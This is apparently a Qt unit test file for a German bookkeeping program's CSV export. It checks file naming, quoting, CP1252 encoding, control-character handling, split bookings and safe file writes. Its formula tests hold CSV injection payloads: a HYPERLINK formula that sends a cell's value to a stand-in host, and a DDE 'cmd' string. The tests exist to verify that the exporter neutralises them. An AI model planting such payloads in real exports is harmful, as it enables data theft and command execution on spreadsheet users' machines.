// SPDX-License-Identifier: GPL-3.0-or-later
#include "support/LedgerBuilder.h"
#include "core/accounting/CsvExport.h"
#include "core/model/SortedBookingList.h"
#include "core/base/Cp1252.h"
#include "core/base/Errors.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

#include <csignal>
#include <sys/resource.h>

using namespace csvexport;

namespace {

// Three fields are enough to show the layout; the export takes whatever fields the table has.
TableFile smallLedger()
{
    TableFile table;
    // Field names are joined by \x01; the table holds only these three fields.
    table.newTable(QStringLiteral("Beleg\x01" "Datum\x01" "Buchungstext"));
    // The semicolon in this text forces quotes with ';' as the separator, but not with a tab.
    addBooking(table, {{"Beleg", "2"}, {"Datum", "15.10.2011"}, {"Buchungstext", "Bücher; Zeitschriften"}});
    // Embedded quotes are doubled inside quotes, and € is written in CP1252 as byte 0x80.
    addBooking(table, {{"Beleg", "1"}, {"Datum", "05.03.2011"}, {"Buchungstext", "Toner \"XL\" 5 €"}});
    addBooking(table, {{"Beleg", "3"}, {"Datum", "20.12.2011"}});
    return table;
}

QByteArray readAll(const QString& path)
{
    QFile f(path);
    // If the file cannot be opened the result is empty, so a missing file compares like an empty
    // one.
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

} // namespace

class TestCsvExport : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void fileNames_data();
    void fileNames();
    void text_data();
    void text();
    void formulas_data();
    void formulas();
    void controlCharactersAreBlanks_data();
    void controlCharactersAreBlanks();
    void splitBookingsAndAttachments();
    void writesFileAndMessage();
    void emptyLedgerHasHeaderOnly();
    void unwritableFile();
    void refusedWriteKeepsOldFile();
};

void TestCsvExport::fileNames_data()
{
    QTest::addColumn<QString>("given");
    QTest::addColumn<QString>("check");
    QTest::addColumn<QString>("written");
    // An empty check value means checkFileName accepts the name.
    QTest::newRow("extension replaced") << "/tmp/liste.txt" << "" << "/tmp/liste.csv";
    QTest::newRow("extension added") << "/tmp/liste" << "" << "/tmp/liste.csv";
    QTest::newRow("only the last extension") << "/tmp/liste.2011.txt" << "" << "/tmp/liste.2011.csv";
    QTest::newRow("a dot in the folder is no extension") << "/tmp/a.b/liste" << "" << "/tmp/a.b/liste.csv";
    QTest::newRow("a folder of its own stays") << "../ablage/liste.txt" << "" << "../ablage/liste.csv";
    // inFolder puts a name without a folder part into the given folder, while "../ablage" above
    // keeps its own.
    QTest::newRow("a plain name goes into the folder") << "liste.txt" << "" << "/home/anna/Daten/liste.csv";
    // An empty name is reported as kNoFileName, yet csvFileName still builds ".csv" from it.
    QTest::newRow("empty name") << "" << kNoFileName << "/home/anna/Daten/.csv";
}

void TestCsvExport::fileNames()
{
    QFETCH(QString, given);
    QTEST(checkFileName(given), "check");
    QTEST(csvFileName(inFolder(given, QStringLiteral("/home/anna/Daten"))), "written");
}

void TestCsvExport::text_data()
{
    QTest::addColumn<bool>("downSort");
    QTest::addColumn<char>("separator");
    QTest::addColumn<QByteArray>("expected");
    QTest::newRow("semicolon, ascending: quoted where the value holds ; or \"")
        << true << ';'
        << QByteArray("Beleg;Datum;Buchungstext;\n"
                      "1;05.03.2011;\"Toner \"\"XL\"\" 5 \x80\";\n"
                      "2;15.10.2011;\"B\xFC" "cher; Zeitschriften\";\n"
                      "3;20.12.2011;;\n");
    QTest::newRow("tab, descending: every line ends with a tab")
        << false << '\t'
        << QByteArray("Beleg\tDatum\tBuchungstext\t\n"
                      "3\t20.12.2011\t\t\n"
                      "2\t15.10.2011\tB\xFC" "cher; Zeitschriften\t\n"
                      "1\t05.03.2011\t\"Toner \"\"XL\"\" 5 \x80\"\t\n");
}

void TestCsvExport::text()
{
    QFETCH(bool, downSort);
    QFETCH(char, separator);
    const TableFile table = smallLedger();
    // downSort true lists Belege 1, 2, 3 by ascending date and false lists 3, 2, 1.
    SortedBookingList list;
    list.sortBy(table, QStringLiteral("Datum"));
    list.downSort = downSort;
    QTEST(csvText(table, list, separator), "expected");
}

void TestCsvExport::formulas_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QByteArray>("cell"); // as written with the semicolon
    // The apostrophe goes first; the cell is then quoted because it holds ';' and '"', whose
    // quotes are doubled.
    QTest::newRow("equals sign") << "=HYPERLINK(\"http://x.example/?\"&A1;\"Klick\")"
                                 << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"Klick\"\")\"");
    QTest::newRow("plus") << "+1+2" << QByteArray("'+1+2");
    QTest::newRow("minus before a formula") << "-2+3+cmd|' /C calc'!A0" << QByteArray("'-2+3+cmd|' /C calc'!A0");
    QTest::newRow("at sign") << "@SUMME(A1:A9)" << QByteArray("'@SUMME(A1:A9)");
    // The leading tab becomes a blank, so the text no longer starts like a formula and gets no
    // apostrophe.
    QTest::newRow("tab first: a blank, harmless") << "\t=1+1" << QByteArray(" =1+1");
    QTest::newRow("a lone minus") << "-" << QByteArray("'-");
    // A minus followed by a number is left as it is, while "-" alone or "-2+3+…" gets the
    // apostrophe.
    QTest::newRow("a negative amount stays a number") << "-119,00" << QByteArray("-119,00");
    QTest::newRow("a negative whole number stays a number") << "-5" << QByteArray("-5");
    QTest::newRow("an equals sign later on is harmless") << "Porto = 1,45" << QByteArray("Porto = 1,45");
    QTest::newRow("a blank first is harmless") << " =1+1" << QByteArray(" =1+1");
}

// A spreadsheet runs a text that starts like a formula; an apostrophe makes it text again.
void TestCsvExport::formulas()
{
    QFETCH(QString, text);
    QFETCH(QByteArray, cell);
    TableFile table;
    table.newTable(QStringLiteral("Beleg\x01" "Buchungstext\x01" "Aus"));
    addBooking(table, {{"Beleg", "1"}, {"Buchungstext", text}, {"Aus", "-119,00"}});
    SortedBookingList list;
    list.sortBy(table, QStringLiteral("Beleg"));
    // The Aus column checks that a real negative amount is written unchanged beside the tested
    // cell.
    QCOMPARE(csvText(table, list, ';'), "Beleg;Buchungstext;Aus;\n1;" + cell + ";-119,00;\n");
}

void TestCsvExport::controlCharactersAreBlanks_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QByteArray>("cell"); // as written, between the separators
    QTest::newRow("NUL") << QStringLiteral("a") + QChar(0) + QStringLiteral("b") << QByteArray("a b");
    // \x03 and \x05 separate items in the ledger's stored lists and are written as blanks like any
    // other control character.
    QTest::newRow("a separator of the ledger's lists") << "a\x03" "b\x05" "c" << QByteArray("a b c");
    QTest::newRow("tab, also where it is the separator") << "a\tb" << QByteArray("a b");
    QTest::newRow("DEL") << "a\x7F" "b" << QByteArray("a b");
    QTest::newRow("C1 control NEL") << QStringLiteral("a\u0085b") << QByteArray("a b");
    // U+0080 to U+009F are control characters too, so both of these become blanks.
    QTest::newRow("C1 control that a file byte 0x81 reads as") << QStringLiteral("a\u0081b") << QByteArray("a b");
    // Each control character becomes its own blank; runs are not merged.
    QTest::newRow("several in a row, one blank each") << "\x02\x7F\x1F" << QByteArray("   ");
    QTest::newRow("the euro sign is no control character") << QStringLiteral("5 €") << QByteArray("5 \x80");
    QTest::newRow("nor are umlauts") << QStringLiteral("Bücher") << QByteArray("B\xFC" "cher");
}

// One rule for every control character: a blank, with either separator.
void TestCsvExport::controlCharactersAreBlanks()
{
    QFETCH(QString, text);
    QFETCH(QByteArray, cell);
    TableFile table;
    table.newTable(QStringLiteral("Beleg\x01" "Buchungstext"));
    addBooking(table, {{"Beleg", "1"}, {"Buchungstext", text}});
    SortedBookingList list;
    list.sortBy(table, QStringLiteral("Beleg"));
    // The same cell is expected with both separators, so a tab in the text never splits a field.
    for (const char separator : {';', '\t'})
        QCOMPARE(csvText(table, list, separator),
                 "Beleg" + QByteArray(1, separator) + "Buchungstext" + separator + "\n1" + separator + cell + separator
                     + "\n");
}

// The parts of a split booking follow it as rows of their own; no control character is written.
void TestCsvExport::splitBookingsAndAttachments()
{
    TableFile table = ledgerWithEinOf({
        {{"Beleg", "7"}, {"Datum", "01.09.2011"}, {"Kategorie", "Splittbuchung"}, {"Buchungstext", "Einkauf"},
         {"Aus", "1071,00"}, {"Netto", "900,00"}, {"MWSt", "171,00"}, {"MWStProz", "Splitt"}, {"Bestand", "-1071,00"},
         {"ID", "12"}, {"EUER", "Splitt"}, {"Empfaenger", "Bürohaus"},
         {"Splittbuchung",
          partsOf({{"Papier", "Büro:Papier", "119,00", "100,00", "19,00", "19",
                    "Übrige unbeschränkt abziehbare Betriebsausgaben", ""},
                   {"=Drucker", "EDV", "952,00", "800,00", "152,00", "19", "AfA bewegl. Wirtschaftsgüter", "4"}})},
         {"Bildliste", "/belege/7a.pdf\x03/belege/7b.pdf"}},
        {{"Beleg", "8"}, {"Datum", "02.09.2011"}, {"Buchungstext", "Porto\x02"}, {"Aus", "1,45"}, {"ID", "13"},
         {"Bildliste", "/belege/8.pdf\x03"}},
    });
    SortedBookingList list;
    list.sortBy(table, QStringLiteral("Datum"));
    list.downSort = true;
    const QByteArray text = csvText(table, list, ';');
    // The only byte below 0x20 allowed anywhere is the line feed.
    for (char c : text)
        QVERIFY2(uchar(c) >= 0x20 || c == '\n', qPrintable(QStringLiteral("control character %1").arg(int(c))));
    const QList<QByteArray> lines = text.split('\n');
    // Six lines: the header, booking 7, its two parts, booking 8, and the empty piece after the
    // last LF.
    QCOMPARE(lines.size(), 6);
    // Fields appear in table order, with Ein last where ledgerWithEinOf adds it.
    QCOMPARE(lines[0], QByteArray("Beleg;Datum;Kategorie;Buchungstext;Aus;Netto;MWSt;MWStProz;Bestand;ID;EUER;AfA;"
                                  "Splittbuchung;Datalink;Bildliste;Empfaenger;Ein;"));
    // The Splittbuchung field shows the part count instead of its stored parts, and the \x03 in
    // Bildliste becomes " | ".
    QCOMPARE(lines[1], cp1252::fromUnicode(u"7;01.09.2011;Splittbuchung;Einkauf;1071,00;900,00;171,00;Splitt;-1071,00;"
                                           u"12;Splitt;;Splittbuchung mit 2 Teilen;;/belege/7a.pdf | /belege/7b.pdf;"
                                           u"Bürohaus;;"));
    // A part row takes Beleg, Datum, ID and Empfaenger from its booking, leaves Bestand and
    // Bildliste empty, and names its position.
    QCOMPARE(lines[2], cp1252::fromUnicode(u"7;01.09.2011;Büro:Papier;Papier;119,00;100,00;19,00;19;;12;"
                                           u"Übrige unbeschränkt abziehbare Betriebsausgaben;;Teil 1 von 2;;;Bürohaus;;"));
    QCOMPARE(lines[3], cp1252::fromUnicode(u"7;01.09.2011;EDV;'=Drucker;952,00;800,00;152,00;19;;12;"
                                           u"AfA bewegl. Wirtschaftsgüter;4;Teil 2 von 2;;;Bürohaus;;"));
    // "Porto\x02" ends in a blank, and a Bildliste with a trailing \x03 shows just its one path
    // without " | ".
    QCOMPARE(lines[4], QByteArray("8;02.09.2011;;Porto ;1,45;;;;;13;;;;;/belege/8.pdf;;;"));
    QVERIFY(lines[5].isEmpty());
}

void TestCsvExport::writesFileAndMessage()
{
    QTemporaryDir dir;
    const QString target = dir.filePath(QStringLiteral("liste.csv"));
    QFile old(target);
    QVERIFY(old.open(QIODevice::WriteOnly));
    // The old content is longer than the new, so any of its bytes left behind would show up in the
    // lines checked below.
    old.write("alter Inhalt, viel länger als der neue\n");
    old.close();

    TableFile table = ledgerOf({{{"Beleg", "1"}, {"Datum", "05.03.2011"},
                                {"Splittbuchung", partsOf({{"a", "B:c"}, {"d", "E:f"}})}}});
    SortedBookingList list;
    list.sortBy(table, QStringLiteral("Datum"));
    // The .txt name is exported as liste.csv, the file created above.
    const ExportResult r = exportBookings(table, list, dir.filePath(QStringLiteral("liste.txt")), '\t');
    // count is one: it counts bookings, and the two parts add none.
    QCOMPARE(r.count, 1);
    QCOMPARE(r.fileName, target);
    QCOMPARE(r.message, QStringLiteral("Es wurden 1 Buchungen nach %1 exportiert.").arg(target));
    const QList<QByteArray> lines = readAll(target).split('\n');
    QCOMPARE(lines.size(), 5); // header, one booking, its two parts, nothing after the last LF
    QCOMPARE(lines[0], QByteArray("Beleg\tDatum\tKategorie\tBuchungstext\tAus\tNetto\tMWSt\tMWStProz\tBestand\tID\tEUER\t"
                                  "AfA\tSplittbuchung\tDatalink\tBildliste\tEmpfaenger\t"));
    // The parts follow their booking.
    QCOMPARE(lines[1], QByteArray("1\t05.03.2011\t\t\t\t\t\t\t\t\t\t\tSplittbuchung mit 2 Teilen\t\t\t\t"));
    QCOMPARE(lines[2], QByteArray("1\t05.03.2011\tB:c\ta\t\t\t\t\t\t\t\t\tTeil 1 von 2\t\t\t\t"));
    QCOMPARE(lines[3], QByteArray("1\t05.03.2011\tE:f\td\t\t\t\t\t\t\t\t\tTeil 2 von 2\t\t\t\t"));
    QVERIFY(lines[4].isEmpty());
}

void TestCsvExport::emptyLedgerHasHeaderOnly()
{
    QTemporaryDir dir;
    TableFile table;
    table.newTable(QStringLiteral("Beleg\x01" "Datum"));
    SortedBookingList list;
    list.sortBy(table, QStringLiteral("Datum"));
    // A name without an extension gets ".csv" added.
    const ExportResult r = exportBookings(table, list, dir.filePath(QStringLiteral("leer")), ';');
    QCOMPARE(r.message, QStringLiteral("Es wurden 0 Buchungen nach %1 exportiert.").arg(dir.filePath("leer.csv")));
    QCOMPARE(readAll(dir.filePath(QStringLiteral("leer.csv"))), QByteArray("Beleg;Datum;\n"));
}

void TestCsvExport::unwritableFile()
{
    QTemporaryDir dir;
    const TableFile table = smallLedger();
    SortedBookingList list;
    list.sortBy(table, QStringLiteral("Datum"));
    const QString missingFolder = dir.filePath(QStringLiteral("fehlt/liste.csv"));
    // A FileError is thrown when the folder is missing, and no file is left at that path.
    QVERIFY_THROWS_EXCEPTION(FileError, exportBookings(table, list, missingFolder, ';'));
    QVERIFY(!QFile::exists(missingFolder));
}

void TestCsvExport::refusedWriteKeepsOldFile()
{
    QTemporaryDir dir;
    const QString target = dir.filePath(QStringLiteral("liste.csv"));
    QFile old(target);
    QVERIFY(old.open(QIODevice::WriteOnly));
    old.write("alt\n");
    old.close();
    TableFile table;
    table.newTable(QStringLiteral("Beleg\x01" "Datum"));
    // Ten thousand lines of about 17 bytes each exceed the 64 KiB limit set below.
    for (int i = 0; i < 10000; ++i)
        addBooking(table, {{"Beleg", QString::number(i)}, {"Datum", "01.01.2011"}});
    SortedBookingList list;
    list.sortBy(table, QStringLiteral("Datum"));

    // A file size limit makes the disk refuse the write half way, as a full disk would.
    std::signal(SIGXFSZ, SIG_IGN);
    rlimit saved{};
    getrlimit(RLIMIT_FSIZE, &saved);
    rlimit small = saved;
    small.rlim_cur = 64 * 1024;
    QCOMPARE(setrlimit(RLIMIT_FSIZE, &small), 0);
    bool threw = false;
    try {
        exportBookings(table, list, target, ';');
    } catch (const FileError&) {
        threw = true;
    }
    // The limit is restored before any check, so a failing QVERIFY cannot leave it in force.
    setrlimit(RLIMIT_FSIZE, &saved);
    QVERIFY(threw);
    QCOMPARE(readAll(target), QByteArray("alt\n"));
    // Only liste.csv remains in the folder, so the failed export leaves no other file behind.
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files), QStringList{"liste.csv"});
}

QTEST_GUILESS_MAIN(TestCsvExport)
#include "tst_csvexport.moc"
